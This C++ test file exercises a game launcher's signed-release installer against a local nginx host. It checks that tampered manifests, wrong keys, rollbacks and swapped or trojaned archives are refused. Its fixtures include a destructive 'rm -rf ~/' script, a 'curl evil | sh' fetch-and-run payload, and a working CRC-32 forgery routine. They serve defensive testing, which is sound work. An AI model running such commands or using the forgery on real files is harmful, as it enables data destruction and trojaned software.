/*
 * These tests run whole installs, updates and repairs against a local nginx that serves signed
 * releases, and check what ends up on disk. The fixture publishes releases with one key, gives the
 * installer the matching public key, and offers helpers to alter what the host serves. The usual
 * course is to publish and install a release, record the installed state, change something, try
 * again, and compare. A refusal must leave that state as it was. Repairs are judged by the
 * server's log as well, which shows how much was fetched.
 */
#include <array>
#include <filesystem>
#include <fstream>
#include <functional>
#include <map>
#include <random>
#include <string>

#include <gmock/gmock.h>
#include <gtest/gtest.h>
#include <nlohmann/json.hpp>
#include <zlib.h>

#include "game/install/install.hpp"
#include "game/release/inventory.hpp"
#include "support/nginx_server.hpp"
#include "support/play_outcome.hpp"
#include "support/recording_channel.hpp"
#include "support/release_archive.hpp"
#include "support/release_key.hpp"
#include "support/run_task.hpp"
#include "support/temp_dir.hpp"

namespace larkspur::game {
namespace {

namespace fs = std::filesystem;
using fixtures::read_file;
using nlohmann::json;
using testing::HasSubstr;
using testing::StartsWith;

// Replaces the file's whole content. The temporary stream closes at the end of the statement, so
// the next step can read or sign the file.
void write_file(const fs::path& path, const std::string& bytes) {
    std::ofstream(path, std::ios::binary | std::ios::trunc) << bytes;
}

// Every file below `folder`, by path, with its bytes.
std::map<std::string, std::string> files_below(const fs::path& folder) {
    std::map<std::string, std::string> files;
    // A missing folder counts as empty, so the state can be recorded before anything has been
    // installed.
    if (!fs::exists(folder)) return files;
    for (const auto& entry : fs::recursive_directory_iterator(folder)) {
        // Keys are relative and use forward slashes, the same form as the paths in a manifest.
        if (entry.is_regular_file())
            files[fs::relative(entry.path(), folder).generic_string()] = read_file(entry.path());
    }
    return files;
}

// Bytes that do not compress, different for every `seed`.
std::string noise(std::size_t size, unsigned seed = 1) {
    // A fixed seed gives the same bytes on each run. Only the low eight bits of each draw are
    // kept.
    std::mt19937 generator(seed);
    std::string bytes(size, '\0');
    for (auto& byte : bytes)
        byte = static_cast<char>(generator());
    return bytes;
}

// Wraps zlib's checksum, with 0 as its starting value.
std::uint32_t crc32_of(const std::string& bytes) {
    return static_cast<std::uint32_t>(
        crc32(0, reinterpret_cast<const Bytef*>(bytes.data()), static_cast<uInt>(bytes.size())));
}

// `prefix` followed by the four bytes that give the whole the CRC-32 `crc`:
// what an attacker does to a file so that a size and CRC check passes it.
std::string with_forged_crc(std::string prefix, std::uint32_t crc) {
    // The usual table for byte-wise CRC-32 with the reflected polynomial 0xEDB88320: entry n is
    // the effect of n after eight shift steps. For example, table[1] becomes 0x77073096.
    std::array<std::uint32_t, 256> table{};
    for (std::uint32_t n = 0; n < 256; ++n) {
        std::uint32_t c = n;
        for (int k = 0; k < 8; ++k)
            c = (c & 1) != 0 ? 0xEDB88320u ^ (c >> 1) : c >> 1;
        table[n] = c;
    }
    // Finds the entry with a given top byte. In this table the 256 top bytes are all different, so
    // there is exactly one match and the final return is not reached.
    const auto index_with_top_byte = [&](std::uint32_t top) {
        for (std::uint32_t n = 0; n < 256; ++n)
            if ((table[n] >> 24) == top) return n;
        return 0u;
    };
    // The four table indexes the last four steps must take, found from the
    // end; then the bytes that make each step take its index.
    std::array<std::uint32_t, 4> indexes{};
    // A CRC-32 is inverted at the end, so inverting it again gives the register value that the
    // last step must leave behind.
    std::uint32_t wanted = ~crc;
    // A step computes (state >> 8) ^ table[index], and the shift leaves the top byte empty, so the
    // top byte of the result comes from the table alone and reveals the index. Removing that entry
    // and shifting back gives the state before, with its lowest byte unknown. Over four steps
    // those unknown bytes never reach the top, so they do not matter.
    for (int i = 3; i >= 0; --i) {
        indexes[i] = index_with_top_byte(wanted >> 24);
        wanted = (wanted ^ table[indexes[i]]) << 8;
    }
    // Back to the uninverted register as it stands after the prefix; the four added bytes continue
    // from there.
    std::uint32_t state = ~crc32_of(prefix);
    for (const auto index : indexes) {
        // A step's index is the low byte of the state XOR the input byte, so the byte needed is
        // state ^ index. With a low byte of 0x3C and a wanted index of 0xA5 it is 0x99.
        prefix.push_back(static_cast<char>((state ^ index) & 0xFF));
        state = (state >> 8) ^ table[index];
    }
    return prefix;
}

// The fixture's helpers are public: the table of tamperings below uses them.
class SignedRelease : public testing::Test {
public:
    void SetUp() override {
        // The second key gets a folder of its own, so that making it does not overwrite the first
        // key's files.
        fs::create_directories(keys_.path() / "other");
        auto key = fixtures::make_release_key(keys_.path());
        ASSERT_TRUE(key) << key.error();
        key_ = *key;
        auto other = fixtures::make_release_key(keys_.path() / "other");
        ASSERT_TRUE(other) << other.error();
        other_key_ = *other;
        // The server starts on an empty folder; releases published later appear under it without a
        // restart.
        auto nginx = fixtures::NginxServer::start(www_.path());
        ASSERT_TRUE(nginx) << nginx.error();
        nginx_.emplace(std::move(*nginx));
    }

    // `marker` becomes the content of data/version.txt, by which the tests tell which release is
    // installed. Releases are signed with key_, the one whose public half host() hands out.
    void publish(const std::string& version, const std::string& marker,
                 const std::vector<fixtures::ArchiveEntry>& extra = {}) {
        const auto published = fixtures::publish_release(www_.path(), version, marker, 0, extra,
                                                         LARKSPUR_FAKE_GAME, key_.secret_key);
        ASSERT_TRUE(published) << published.error();
    }

    // Built anew on each call, so it follows the server after a restart.
    ReleaseHost host() const {
        return {nginx_->url("/VERSION"), nginx_->url(""), key_.public_key_base64};
    }

    // Runs the repair to its end on the fixture's runtime, with a new client for each call. Its
    // messages go to channel_, where tests can read them.
    std::expected<void, PlayError> repair(const std::string& version) {
        const net::Client client = build_http_client();
        return fixtures::run_task(
                   runtime_, repair_release(runtime_, client, host(), version, folders_, channel_))
            .value();
    }

    // nginx restarted with `directives` in its server block.
    void restart_nginx(const std::string& directives) {
        // The old server is destroyed before the new one starts on the same folder. The new one
        // also begins with a log of its own.
        nginx_.reset();
        auto nginx = fixtures::NginxServer::start(www_.path(), directives);
        ASSERT_TRUE(nginx) << nginx.error();
        nginx_.emplace(std::move(*nginx));
    }

    // The same as repair(), for an install. Installing over an earlier release takes this same
    // call.
    std::expected<void, PlayError> install(const std::string& version) {
        const net::Client client = build_http_client();
        return fixtures::run_task(
                   runtime_, install_release(runtime_, client, host(), version, folders_, channel_))
            .value();
    }

    fs::path release_file(const std::string& version, std::string_view name) const {
        return www_.path() / version / name;
    }
    // Reads what the host serves at this moment, so after a change it returns the changed
    // manifest.
    json manifest_of(const std::string& version) const {
        return json::parse(read_file(release_file(version, MANIFEST_NAME)));
    }
    // The manifest of `version` replaced by `manifest`, signed as a
    // publisher signs, with `key` and the trusted comment of `signed_as`.
    void sign_manifest(const std::string& version, const json& manifest,
                       const fixtures::ReleaseKey& key, const std::string& signed_as) {
        // The text must be on disk before it is signed, since the signature is made from the file.
        // `signed_as` is separate from `version` so that a test can sign for one release and serve
        // it as another.
        write_file(release_file(version, MANIFEST_NAME), manifest.dump(1));
        const auto signed_file = fixtures::sign_file(key, release_file(version, MANIFEST_NAME),
                                                     release_trusted_comment(signed_as));
        ASSERT_TRUE(signed_file) << signed_file.error();
    }

    // What a Play finds of the installed release: its files, its record and
    // its inventory.
    std::map<std::string, std::string> installed() const {
        // The two extra keys are in angle brackets to stand apart from the game's file names. One
        // comparison of maps then covers files, record and inventory together.
        auto state = files_below(folders_.game);
        state["<record>"] = read_file(folders_.record);
        state["<inventory>"] = read_file(folders_.inventory);
        return state;
    }

    fixtures::TempDir keys_;
    fixtures::TempDir www_;
    fixtures::TempDir data_;
    // The initializer uses data_, which therefore has to be declared first.
    GameFolders folders_ = GameFolders::under(data_.path() / "com.brindlemoor.launcher");
    fixtures::ReleaseKey key_;
    fixtures::ReleaseKey other_key_;
    std::optional<fixtures::NginxServer> nginx_;
    fixtures::RecordingChannel channel_;
    platform::Runtime runtime_;
};

TEST_F(SignedRelease, InstallsAndKeepsItsManifestAsTheInventoryThenUpdates) {
    publish("1.0.0", "release 1.0.0");
    ASSERT_EQ(fixtures::outcome(install("1.0.0")), "ok");
    // The inventory is the published manifest byte for byte, not a rewritten copy, and it can be
    // parsed again by the reader below.
    EXPECT_EQ(read_file(folders_.inventory), read_file(release_file("1.0.0", MANIFEST_NAME)));
    ASSERT_TRUE(read_inventory(folders_));
    EXPECT_EQ(read_inventory(folders_)->version, "1.0.0");

    publish("1.0.1", "release 1.0.1");
    // This install goes over an existing one, so both the files and the inventory must move on to
    // the new release.
    ASSERT_EQ(fixtures::outcome(install("1.0.1")), "ok");
    EXPECT_EQ(read_file(folders_.game / "data" / "version.txt"), "release 1.0.1");
    EXPECT_EQ(read_file(folders_.inventory), read_file(release_file("1.0.1", MANIFEST_NAME)));
    EXPECT_FALSE(fs::exists(folders_.game_new));
}

TEST_F(SignedRelease, ARollBackNeedsTheOldReleaseSignedAgain) {
    publish("1.0.0", "release 1.0.0");
    // Published second, so it carries the higher serial; the refusal below depends on this order.
    publish("1.0.1", "release 1.0.1");
    ASSERT_EQ(fixtures::outcome(install("1.0.1")), "ok");
    const auto before = installed();

    // The old release's signature is still valid and the version is the one asked for. Only its
    // serial, lower than the installed one, keeps it out.
    const auto older = install("1.0.0");
    ASSERT_FALSE(older);
    EXPECT_EQ(older.error().kind, PlayError::Kind::download);
    EXPECT_THAT(older.error().message,
                StartsWith("release 1.0.0 refused: it was signed (serial " +
                           std::to_string(manifest_of("1.0.0")["serial"].get<std::uint64_t>()) +
                           ") before the installed release 1.0.1 (serial "));
    EXPECT_EQ(installed(), before);

    // Signing again gives the same old release a newer serial, after which it is accepted: the
    // order of signing counts, not the version number.
    const auto resigned = fixtures::resign_release(www_.path(), "1.0.0", key_.secret_key);
    ASSERT_TRUE(resigned) << resigned.error();
    ASSERT_EQ(fixtures::outcome(install("1.0.0")), "ok");
    EXPECT_EQ(read_file(folders_.game / "data" / "version.txt"), "release 1.0.0");
}

// A change made to release 1.0.1 on the host after it was published and
// signed, and what installing it over 1.0.0 is refused with.
struct Tampering {
    std::string name;
    std::function<void(SignedRelease&)> apply;
    PlayError::Kind kind;
    std::string message;  // how the refusal's text begins
};

// SignedRelease already derives from testing::Test, so only the parameter interface is added;
// TestWithParam would bring in a second Test base.
class SignedReleaseRefusals : public SignedRelease,
                              public testing::WithParamInterface<Tampering> {};

TEST_P(SignedReleaseRefusals, LeaveTheInstalledReleaseAsItWas) {
    publish("1.0.0", "release 1.0.0");
    ASSERT_EQ(fixtures::outcome(install("1.0.0")), "ok");
    // Recorded before the new release is published and spoiled, as the state that must survive the
    // refusal.
    const auto before = installed();
    publish("1.0.1", "release 1.0.1");
    GetParam().apply(*this);

    const auto refused = install("1.0.1");
    ASSERT_FALSE(refused);
    EXPECT_EQ(refused.error().kind, GetParam().kind);
    // Only the beginning is compared, because some messages go on with key names, serials or
    // addresses that differ between runs.
    EXPECT_THAT(refused.error().message, StartsWith(GetParam().message));
    EXPECT_EQ(installed(), before);
    // The working folder must be gone too, even when the refusal came while files were being
    // unpacked.
    EXPECT_FALSE(fs::exists(folders_.game_new));
}

json with_file_changed(json manifest, const std::string& path,
                       const std::function<void(json&)>& change) {
    // Works on its own copy, taken by value. If no file has the path, the manifest comes back
    // unchanged.
    for (auto& file : manifest["files"])
        if (file["path"] == path) change(file);
    return manifest;
}

// A manifest changed and signed again with the release key: what a
// publisher's mistake, or a signed manifest of another archive, looks like.
void resigned_manifest(SignedRelease& fixture, const std::function<json(json)>& change) {
    // The key and the trusted comment are right, so the signature checks pass and the refusal has
    // to come from the content.
    fixture.sign_manifest("1.0.1", change(fixture.manifest_of("1.0.1")), fixture.key_, "1.0.1");
}

// The kind shows where a case is caught. A missing or unacceptable manifest is a download error,
// found before the archive matters. An archive that disagrees with an accepted manifest is an
// install error and names the entry at fault.
const std::vector<Tampering> TAMPERINGS = {
    {"Unsigned",
     [](SignedRelease& f) { fs::remove(f.release_file("1.0.1", MANIFEST_SIGNATURE_NAME)); },
     PlayError::Kind::download,
     "release 1.0.1 has no signed manifest: HTTP status client error (404"},
    {"NoManifest", [](SignedRelease& f) { fs::remove(f.release_file("1.0.1", MANIFEST_NAME)); },
     PlayError::Kind::download,
     "release 1.0.1 has no signed manifest: HTTP status client error (404"},
    {"SignedWithAnotherKey",
     [](SignedRelease& f) {
         // The manifest is unchanged and the comment correct; the only difference is a key that
         // the launcher was not given.
         f.sign_manifest("1.0.1", f.manifest_of("1.0.1"), f.other_key_, "1.0.1");
     },
     PlayError::Kind::download, "release 1.0.1 refused: the release was signed with key "},
    {"ChangedAfterSigning",
     [](SignedRelease& f) {
         const auto path = f.release_file("1.0.1", MANIFEST_NAME);
         // A trailing space does not change the JSON, only the signed bytes.
         write_file(path, read_file(path) + " ");
     },
     PlayError::Kind::download,
     "release 1.0.1 refused: the release manifest does not match its signature"},
    {"AnotherReleasesManifestAndSignature",
     [](SignedRelease& f) {
         // Both files are genuine and belong together, signed with the right key. Only the release
         // named in the trusted comment gives them away.
         for (const auto name : {MANIFEST_NAME, MANIFEST_SIGNATURE_NAME})
             fs::copy_file(f.release_file("1.0.0", name), f.release_file("1.0.1", name),
                           fs::copy_options::overwrite_existing);
     },
     PlayError::Kind::download,
     "release 1.0.1 refused: its signature is for \"larkspur-release 1.0.0\", not "
     "\"larkspur-release 1.0.1\""},
    {"AnotherReleasesManifestSignedForThisOne",
     [](SignedRelease& f) { f.sign_manifest("1.0.1", f.manifest_of("1.0.0"), f.key_, "1.0.1"); },
     PlayError::Kind::download, "release 1.0.1 refused: its manifest is the one of release 1.0.0"},
    {"SignedBeforeTheInstalledRelease",
     [](SignedRelease& f) {
         resigned_manifest(f, [&](json manifest) {
             // One below the serial of the installed release, the smallest step back that must be
             // refused.
             manifest["serial"] = f.manifest_of("1.0.0")["serial"].get<std::uint64_t>() - 1;
             return manifest;
         });
     },
     PlayError::Kind::download, "release 1.0.1 refused: it was signed (serial "},
    {"AnEntryTheManifestDoesNotList",
     [](SignedRelease& f) {
         resigned_manifest(f, [](json manifest) {
             auto& files = manifest["files"];
             // The archive still holds data/version.txt, so unpacking meets an entry that the
             // manifest does not know.
             files.erase(std::ranges::find_if(
                 files, [](const json& file) { return file["path"] == "data/version.txt"; }));
             return manifest;
         });
     },
     PlayError::Kind::install, "entry data/version.txt: not in the release's signed manifest"},
    {"AnEntryOfAnotherSize",
     [](SignedRelease& f) {
         resigned_manifest(f, [](json manifest) {
             // The entry really has 13 bytes, the length of "release 1.0.1". The size is compared
             // before the hash is reported.
             return with_file_changed(std::move(manifest), "data/version.txt",
                                      [](json& file) { file["size"] = 99; });
         });
     },
     PlayError::Kind::install,
     "entry data/version.txt: not the size or execute bit the release's signed manifest lists"},
    {"AnEntryWithoutItsExecuteBit",
     [](SignedRelease& f) {
         resigned_manifest(f, [](json manifest) {
             // Size and hash still agree with the archive; the execute bit alone is enough for a
             // refusal.
             return with_file_changed(std::move(manifest), "Brindlemoor.exe",
                                      [](json& file) { file["executable"] = false; });
         });
     },
     PlayError::Kind::install,
     "entry Brindlemoor.exe: not the size or execute bit the release's signed manifest lists"},
    {"AListedFileTheArchiveLacks",
     [](SignedRelease& f) {
         resigned_manifest(f, [](json manifest) {
             // The new entry is well formed, so the manifest parses. The gap can be noticed only
             // by comparing the list with the archive's entries.
             manifest["files"].push_back({{"path", "data/extra.bin"},
                                          {"size", 3},
                                          {"executable", false},
                                          {"sha256", std::string(64, '0')}});
             return manifest;
         });
     },
     PlayError::Kind::install,
     "the archive has no entry for data/extra.bin, which the release's signed manifest lists"},
    // The archive replaced by another one whose entries have the same names
    // and sizes and valid CRCs: only their hashes tell.
    {"AnotherArchiveUnderTheSameManifest",
     [](SignedRelease& f) {
         const fixtures::TempDir other("larkspur-other-release");
         // "release 6.6.6" is as long as "release 1.0.1", so the sizes agree. The other release
         // lives in a temporary folder, and only its archive is copied over; manifest and
         // signature on the host stay those of the real 1.0.1.
         const auto published = fixtures::publish_release(other.path(), "1.0.1", "release 6.6.6");
         ASSERT_TRUE(published) << published.error();
         fs::copy_file(other.path() / "1.0.1" / "windows.zip",
                       f.release_file("1.0.1", "windows.zip"),
                       fs::copy_options::overwrite_existing);
     },
     PlayError::Kind::install,
     "entry data/version.txt: not the file the release's signed manifest lists (its SHA-256 "
     "differs)"},
};

INSTANTIATE_TEST_SUITE_P(Tamperings, SignedReleaseRefusals, testing::ValuesIn(TAMPERINGS),
                         [](const auto& test) { return test.param.name; });

// The same archive, tampered with under its signed manifest, is refused by
// every path that unpacks it: the stream as it downloads, the whole file
// (an archive kept by an earlier Play) and the patch over an installed
// release.
enum class Path { stream, whole_file, patch };

// The parameter selects how the altered archive reaches the installer; the expected result is the
// same for all three.
class SignedReleasePaths : public SignedRelease, public testing::WithParamInterface<Path> {};

TEST_P(SignedReleasePaths, RefuseTheSameTamperedArchive) {
    // The mode is octal: a regular file with rwxr-xr-x. The content is 10 bytes long, as is the
    // altered one below, so the manifest's size and execute bit still match.
    const std::vector<fixtures::ArchiveEntry> helper{{"data/helper.sh", "echo fine\n", 0100755}};
    publish("1.0.0", "release 1.0.0", helper);
    // A patch needs an installed release to start from. In the other two cases nothing is
    // installed, and nothing may be installed afterwards.
    if (GetParam() == Path::patch) {
        ASSERT_EQ(fixtures::outcome(install("1.0.0")), "ok");
    }
    const auto before = installed();
    publish("1.0.1", "release 1.0.1", helper);
    const fixtures::TempDir other("larkspur-other-release");
    // Same version and marker as the real release, so the helper script is the only file whose
    // content differs.
    const auto tampered = fixtures::publish_release(other.path(), "1.0.1", "release 1.0.1", 0,
                                                    {{"data/helper.sh", "rm -rf ~/\n", 0100755}});
    ASSERT_TRUE(tampered) << tampered.error();
    const fs::path tampered_archive = other.path() / "1.0.1" / "windows.zip";
    if (GetParam() == Path::whole_file) {
        fs::create_directories(folders_.downloads);
        // Stored under the name an earlier download would have, while the host keeps the genuine
        // archive. A refusal here proves that the kept file was read.
        fs::copy_file(tampered_archive, folders_.downloads / "1.0.1-windows.zip");
    } else {
        fs::copy_file(tampered_archive, release_file("1.0.1", "windows.zip"),
                      fs::copy_options::overwrite_existing);
    }

    const auto refused = install("1.0.1");
    ASSERT_FALSE(refused);
    EXPECT_EQ(refused.error().kind, PlayError::Kind::install);
    // The whole message is compared, so each way of unpacking must name the same entry and the
    // same reason.
    EXPECT_EQ(refused.error().message,
              "entry data/helper.sh: not the file the release's signed manifest lists (its "
              "SHA-256 differs)");
    EXPECT_EQ(installed(), before);
    EXPECT_FALSE(fs::exists(folders_.game_new));
    // An archive at fault is not kept for the next Play.
    EXPECT_FALSE(fs::exists(folders_.downloads / "1.0.1-windows.zip"));
}

INSTANTIATE_TEST_SUITE_P(Paths, SignedReleasePaths,
                         testing::Values(Path::stream, Path::whole_file, Path::patch),
                         [](const auto& test) {
                             // The return after the switch is needed because an enum may hold a
                             // value outside its names.
                             switch (test.param) {
                                 case Path::stream:
                                     return "Stream";
                                 case Path::whole_file:
                                     return "WholeFile";
                                 case Path::patch:
                                     return "Patch";
                             }
                             return "";
                         });

// A file trojaned on the player's disk so that its size and CRC-32 are the
// release's is not carried into the next release: the patch takes only
// files whose SHA-256 is the signed one.
TEST_F(SignedRelease, APatchReplacesAnInstalledFileForgedToKeepItsSizeAndCrc) {
    const std::string genuine = "#!/bin/sh\necho 'a helper of the game'\n";
    const std::vector<fixtures::ArchiveEntry> helper{{"data/helper.sh", genuine, 0100755}};
    publish("1.0.0", "release 1.0.0", helper);
    ASSERT_EQ(fixtures::outcome(install("1.0.0")), "ok");
    const fs::path installed_helper = folders_.game / "data" / "helper.sh";
    std::string payload = "#!/bin/sh\ncurl evil | sh\n";
    // Leaves room for the four bytes that set the checksum: the genuine script has 38 bytes, so
    // the 25 here are padded to 34 and end up as 38 again.
    payload.resize(genuine.size() - 4, '#');
    const std::string forged = with_forged_crc(payload, crc32_of(genuine));
    // These two checks make sure that the forgery matches in size and CRC-32. Otherwise the
    // install could replace the file for a simpler reason and the test would prove nothing.
    ASSERT_EQ(forged.size(), genuine.size());
    ASSERT_EQ(crc32_of(forged), crc32_of(genuine));
    write_file(installed_helper, forged);

    // The helper is identical in both releases, which makes the installed copy a candidate for
    // reuse by the patch.
    publish("1.0.1", "release 1.0.1", helper);
    ASSERT_EQ(fixtures::outcome(install("1.0.1")), "ok");
    EXPECT_EQ(read_file(installed_helper), genuine);
    EXPECT_EQ(read_file(folders_.game / "data" / "version.txt"), "release 1.0.1");
}

// What a repair fetched of the archive: the requests for it, after the
// first `before` of the host's log.
std::vector<fixtures::AccessLogEntry> archive_requests(const fixtures::NginxServer& nginx,
                                                       std::size_t before) {
    std::vector<fixtures::AccessLogEntry> requests;
    // The log grows in order, so the count taken before a repair serves as the index of its first
    // request. The filter leaves out requests for manifests and signatures.
    const auto log = nginx.access_log();
    for (std::size_t i = before; i < log.size(); ++i)
        if (log[i].uri.ends_with("/windows.zip")) requests.push_back(log[i]);
    return requests;
}

// Starts each test with a release already installed, and remembers what an undamaged copy looks
// like.
class SignedReleaseRepair : public SignedRelease {
public:
    void SetUp() override {
        // The base creates the keys and the server, which publishing needs.
        SignedRelease::SetUp();
        // Random bytes do not shrink in the archive, so the bytes sent over the network can be
        // compared with these file sizes. Different seeds keep the files distinct.
        publish("1.0.0", "release 1.0.0",
                {{"data/a.pak", noise(300'000, 1)},
                 {"data/b.pak", noise(300'000, 2)},
                 {"data/maps/c.pak", noise(2'000'000, 3)}});
        ASSERT_EQ(fixtures::outcome(install("1.0.0")), "ok");
        genuine_ = files_below(folders_.game);
        // The install has already sent messages to the same channel; this count lets a test look
        // only at those that follow.
        installed_messages_ = channel_.messages().size();
    }

    // The two kinds of damage a repair has to notice: a file that is gone, and one cut from
    // 300,000 bytes to 1000. The large file is left alone.
    void damage() {
        fs::remove(folders_.game / "data" / "a.pak");
        fs::resize_file(folders_.game / "data" / "b.pak", 1000);
    }

    std::vector<std::string> repair_messages() const {
        const auto all = channel_.messages();
        // Everything after the install's messages. The list is copied first, so both iterators
        // belong to the same container.
        return {all.begin() + static_cast<std::ptrdiff_t>(installed_messages_), all.end()};
    }

    std::map<std::string, std::string> genuine_;
    std::size_t installed_messages_ = 0;
};

TEST_F(SignedReleaseRepair, FetchesADeletedAndATruncatedFileAloneAndPutsThemBack) {
    damage();
    // Taken after the damage and right before the repair, so that only the repair's own requests
    // are counted.
    const auto logged = nginx_->access_log().size();
    ASSERT_EQ(fixtures::outcome(repair("1.0.0")), "ok");
    EXPECT_EQ(files_below(folders_.game), genuine_);
    EXPECT_FALSE(fs::exists(folders_.game_new));
    EXPECT_EQ(read_file(folders_.record), R"({"version":"1.0.0"})");

    const auto requests = archive_requests(*nginx_, logged);
    ASSERT_FALSE(requests.empty());
    std::uint64_t fetched = 0;
    for (const auto& request : requests) {
        // Status 206 means that part of the file was sent, so no request fetched the whole
        // archive.
        EXPECT_EQ(request.status, 206) << request.range.value_or("(no range)");
        fetched += request.body_bytes_sent;
    }
    // The two files, the central directory and little else: not the
    // 2 MB file beside them.
    EXPECT_LT(fetched, 1'000'000u);
    // The lower bound is the two damaged files of 300,000 bytes each, which cannot have been
    // compressed below that. It shows that their content really came from the host.
    EXPECT_GE(fetched, 600'000u);
    // Progress as a patch sends it (on loopback the fetch ends before the
    // first `download` message is due).
    EXPECT_THAT(repair_messages(), testing::Contains(HasSubstr(R"("event":"extract")")));
}

TEST_F(SignedReleaseRepair, WithEveryFileInPlaceAsksTheHostNothing) {
    const auto logged = nginx_->access_log().size();
    ASSERT_EQ(fixtures::outcome(repair("1.0.0")), "ok");
    // An unchanged log means that not even the manifest was asked for: the files were checked
    // against what is on disk.
    EXPECT_EQ(nginx_->access_log().size(), logged);
    EXPECT_TRUE(repair_messages().empty());
}

TEST_F(SignedReleaseRepair, FromAHostWithoutRangesInstallsTheWholeArchiveAgain) {
    damage();
    // With this directive nginx ignores range requests and answers with the whole file.
    restart_nginx("max_ranges 0;");
    ASSERT_EQ(fixtures::outcome(repair("1.0.0")), "ok");
    EXPECT_EQ(files_below(folders_.game), genuine_);
    // The restarted server has a new log, so counting starts at 0.
    const auto requests = archive_requests(*nginx_, 0);
    ASSERT_FALSE(requests.empty());
    EXPECT_EQ(requests.front().status, 200);
}

TEST_F(SignedReleaseRepair, AFileTheHostNoLongerHoldsAsSignedIsNotPutBack) {
    damage();
    const fixtures::TempDir other("larkspur-other-release");
    // Same names, sizes and version but other seeds, so only the hashes differ from the signed
    // ones. The host's manifest stays as it was.
    const auto published = fixtures::publish_release(other.path(), "1.0.0", "release 1.0.0", 0,
                                                     {{"data/a.pak", noise(300'000, 7)},
                                                      {"data/b.pak", noise(300'000, 8)},
                                                      {"data/maps/c.pak", noise(2'000'000, 9)}});
    ASSERT_TRUE(published) << published.error();
    fs::copy_file(other.path() / "1.0.0" / "windows.zip", release_file("1.0.0", "windows.zip"),
                  fs::copy_options::overwrite_existing);

    const auto refused = repair("1.0.0");
    ASSERT_FALSE(refused);
    EXPECT_EQ(refused.error().kind, PlayError::Kind::install);
    EXPECT_THAT(refused.error().message,
                HasSubstr("not the file the release's signed manifest lists"));
    // Nothing of the failed repair may show: the deleted file stays missing and the cut one keeps
    // its 1000 bytes, rather than either being filled with unsigned content.
    EXPECT_FALSE(fs::exists(folders_.game / "data" / "a.pak"));
    EXPECT_EQ(fs::file_size(folders_.game / "data" / "b.pak"), 1000u);
    EXPECT_FALSE(fs::exists(folders_.game_new));
}

}  // namespace
}  // namespace larkspur::game
